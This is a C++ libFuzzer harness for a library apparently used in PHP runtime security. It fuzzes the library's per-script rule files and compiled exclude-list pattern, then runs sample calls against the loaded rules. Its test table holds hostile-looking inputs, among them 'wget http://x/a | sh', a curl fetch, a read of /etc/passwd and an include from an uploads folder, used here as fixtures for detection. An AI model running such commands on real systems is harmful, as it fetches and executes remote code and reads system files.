// libFuzzer target for the files the library loads beside the storage: the
// per-script rule files (the script list and the rule files, as storage
// files and as images) and the compiled exclude-list pattern. The first
// input byte chooses which installed file the rest of the input replaces;
// the others stay as made by make-storage. A storage file chosen is
// installed without its image, which the loader would otherwise take first;
// its input may carry edit operations after its area, and an image's too
// (see fuzz_load.h), so the fuzzer gets past the checksum to the pointer
// checks. For the pattern only its 64-byte header is taken from the input:
// the loader checks the header, and PCRE offers no way to check compiled
// code, which is trusted as installed (a damaged code section does crash
// pcre_exec). Then the rules are loaded and exercised with a current script
// that has per-script rules, one that has none and "*" (the chains, the
// request-init chain, the function report), and the exclude-list check
// runs: no crash, no sanitizer report.
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <cstdint>
#include <cstdio>
#include <cstring>
#include <filesystem>
#include <string>
#include <vector>

#include "fuzz_load.h"
#include "vorq.h"

namespace {

namespace fs = std::filesystem;
using fuzz_load::watched_call;

const char *const FIXTURES = FUZZ_FIXTURES_DIR "/runtime/script-files";

std::vector<uint8_t> read_all(const fs::path &p) {
    std::vector<uint8_t> bytes;
    FILE *f = std::fopen(p.c_str(), "rb");
    if (f == nullptr) return bytes;
    uint8_t buf[4096];
    for (size_t n; (n = std::fread(buf, 1, sizeof buf, f)) > 0;) bytes.insert(bytes.end(), buf, buf + n);
    std::fclose(f);
    return bytes;
}

bool write_all(const fs::path &p, const uint8_t *data, size_t size) {
    FILE *f = std::fopen(p.c_str(), "wb");
    if (f == nullptr) return false;
    const bool ok = std::fwrite(data, 1, size, f) == size;
    return std::fclose(f) == 0 && ok;
}

// The installed files, by the sorted names of the fixture directory, and
// where each goes under the scratch base directory.
struct installed_file {
    fs::path target;
    std::vector<uint8_t> original;
};

struct installation {
    std::string base;
    std::vector<installed_file> files;
    bool ok = false;
    installation() {
        char tmpl[] = "/tmp/vorq-script-fuzz-XXXXXX";
        if (mkdtemp(tmpl) == nullptr) return;
        base = tmpl;
        const fs::path rules_dir = fs::path(base) / "phpzelta.compiled.rules";
        std::error_code ec;
        fs::create_directories(rules_dir, ec);
        if (ec || !write_all(fs::path(base) / ".vorq-lock", nullptr, 0)) return;
        std::vector<std::string> names;
        for (const auto &e : fs::directory_iterator(FIXTURES)) {
            const std::string n = e.path().filename().string();
            if (n.rfind("autorules.", 0) == 0 || n == "pd-combined-compiled") names.push_back(n);
        }
        std::sort(names.begin(), names.end());
        for (const std::string &n : names) {
            installed_file f;
            f.target = n == "pd-combined-compiled" ? fs::path(base) / n : rules_dir / n;
            f.original = read_all(fs::path(FIXTURES) / n);
            files.push_back(std::move(f));
        }
        ok = files.size() == 7 && vorq_set_base_dir(base.c_str()) == 0;
    }
};

const installation &scratch() {
    static const installation inst;
    if (!inst.ok) {
        std::fprintf(stderr, "script_files_fuzzer: cannot set up the scratch installation\n");
        std::abort();
    }
    return inst;
}

// Calls that reach the per-script rules of the fixture (a detection with a
// parameter expression for /var/www/a.php, a file-operation rule for "*")
// and the storage's own rules.
constexpr watched_call CALLS[] = {
    {"system", "e|i|", {"wget http://x/a | sh", nullptr, nullptr}},
    {"exec", "e|", {"curl -s http://x/b", "out", nullptr}},
    {"fopen", "f|", {"/etc/passwd", "r", nullptr}},
    {"fopen", "f|e|", {"/etc/hosts", nullptr, nullptr}},
    {"include", "i|", {"/var/www/uploads/x.php", nullptr, nullptr}},
};

}  // namespace

extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size) {
    if (size < 1) return 0;
    const installation &inst = scratch();
    const size_t chosen = data[0] % inst.files.size();
    const size_t pattern = inst.files.size() - 1;  // "pd-combined-compiled" sorts last
    // A storage file's image sorts right after it ("X" and "Xdump").
    const std::string chosen_name = inst.files[chosen].target.filename().string();
    const bool storage_file = chosen != pattern && chosen_name.size() > 4 &&
                              chosen_name.compare(chosen_name.size() - 4, 4, "dump") != 0;
    for (size_t i = 0; i < inst.files.size(); ++i) {
        const installed_file &f = inst.files[i];
        if (i == chosen && i == pattern) {
            std::vector<uint8_t> bytes = f.original;
            constexpr size_t HEADER = 64;
            std::memcpy(bytes.data(), data + 1, std::min({size - 1, HEADER, bytes.size()}));
            if (size - 1 < HEADER) bytes.resize(size - 1);  // a short input is a cut file
            fuzz_load::write_file(f.target, bytes);
        } else if (i == chosen) {
            std::vector<uint8_t> bytes(data + 1, data + size);
            if (storage_file)
                fuzz_load::edit_storage_file(bytes);
            else
                fuzz_load::edit_image(bytes);
            fuzz_load::write_file(f.target, bytes);
        } else if (storage_file && i == chosen + 1) {
            unlink(f.target.c_str());
        } else {
            fuzz_load::write_file(f.target, f.original);
        }
    }
    // The pattern file's time moves forward every run, so it is read again.
    static long tick = 1000000;
    ++tick;
    const struct timespec t[2] = {{tick, 0}, {tick, 0}};
    utimensat(AT_FDCWD, inst.files.back().target.c_str(), t, 0);

    const std::string storage = std::string(FUZZ_FIXTURES_DIR) + "/runtime/seeds/small.rules";
    vorq_copy_options o{storage.c_str(), nullptr};
    if (vorq_make_global_copy(&o) == 0) {
        vorq_load_exclude_list(nullptr);
        // Each script twice: the second round answers from the caches.
        for (int round = 0; round < 2; ++round) {
            fuzz_load::run_calls(CALLS, "/var/www/a.php");
            fuzz_load::run_calls(CALLS, "/var/www/other.php");
        }
        static const char star[] = "*";
        fuzz_load::sink = fuzz_load::sink + (vorq_get_script_rules(star, star) != nullptr);
        vorq_free_func_params_new();
        for (const char *p : {"/var/www/wp-admin/upgrade.php", "/tmp/x"})
            vorq_add_func_param_new(p, static_cast<int>(std::strlen(p)));
        fuzz_load::sink = fuzz_load::sink + static_cast<size_t>(vorq_check_exclude_list());
        vorq_free_queue();
        vorq_free_global_copy();
    }
    vorq_free_exclude_list();
    return 0;
}
